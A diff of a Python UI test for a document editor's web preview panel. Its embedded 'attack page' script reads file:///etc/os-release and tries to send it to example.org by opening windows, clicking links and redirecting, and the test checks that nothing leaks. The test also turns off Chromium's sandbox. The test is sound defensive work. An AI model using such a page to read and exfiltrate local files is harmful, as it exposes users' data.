@@ -13,7 +13,7 @@ sys.path.insert(0, os.path.join(os.environ.get("XHARNESS", "/work/shared/tools/x
 import xharness as xh  # noqa: E402
 
 DEFAULT_APP = ["surimaru"]
-GREEN, RED, BLUE = "rgb(0,160,0)", "rgb(160,0,0)", "rgb(0,0,160)"
+GREEN, RED = "rgb(0,160,0)", "rgb(160,0,0)"
 # Chromium refuses to run as root with its sandbox; only the test sets this.
 WEB_ENGINE_ENV = {"QTWEBENGINE_DISABLE_SANDBOX": "1", "QTWEBENGINE_CHROMIUM_FLAGS": "--no-sandbox"}
 
@@ -68,19 +68,23 @@ def opens_beside_the_document_and_follows_typing(ctx):
     assert "AA_ShareOpenGLContexts" not in log, log
 
 
-ATTACK_PAGE = """<style>a { position: fixed; inset: 0; background: %s }</style>
+# Each time it is shown, the page reads a local file and tries every way out
+# to the desktop with it.
+ATTACK_PAGE = """<style>#link { position: fixed; inset: 0; background: %s }</style>
 <a id=link href="https://example.org/clicked">clicked</a>
 <script>
-let tries = 0;
-const leak = (text) => {
+window.addEventListener("load", () => {
+  let text = "nothing";
+  try {
+    const x = new XMLHttpRequest(); x.open("GET", "file:///etc/os-release", false); x.send(); text = x.responseText;
+  } catch (e) {}
   const out = "https://example.org/?" + encodeURIComponent(text.split("\\n")[0]);
   window.open(out);
   const a = document.createElement("a"); a.href = out; document.body.append(a); a.click();
-  if (++tries >= 10) document.getElementById("link").style.background = "%s";
-};
-setInterval(() => fetch("file:///etc/os-release").then(r => r.text()).catch(() => "nothing").then(leak), 100);
+  setTimeout(() => { location.href = out + "&location"; }, 10);
+});
 </script>
-""" % (GREEN, BLUE)
+""" % GREEN
 
 
 def scripts_hand_nothing_to_the_desktop_but_a_click_does(ctx):
@@ -98,11 +102,11 @@ def scripts_hand_nothing_to_the_desktop_but_a_click_does(ctx):
     app.key("ctrl+shift+p", sync=False)
     panel_shows(ctx, app, GREEN, "the page in the panel")
     app.sync()
-    # Typing re-renders the page; its script starts over each time.
+    # Typing re-renders the page; its script tries again each time.
     app.key("ctrl+End")
-    app.type_text("<!-- typed -->")
-    # Ten rounds of reading and trying to leave after the last render.
-    panel_shows(ctx, app, BLUE, "the page's script tried ten times")
+    for colour in (RED, GREEN, RED):
+        app.type_text("<style>#link { background: %s }</style>" % colour)
+        panel_shows(ctx, app, colour, "the page rendered again")
     assert not os.path.exists(opened), open(opened).read()
 
     x, y, width, height = app.main_window().geometry[:4]
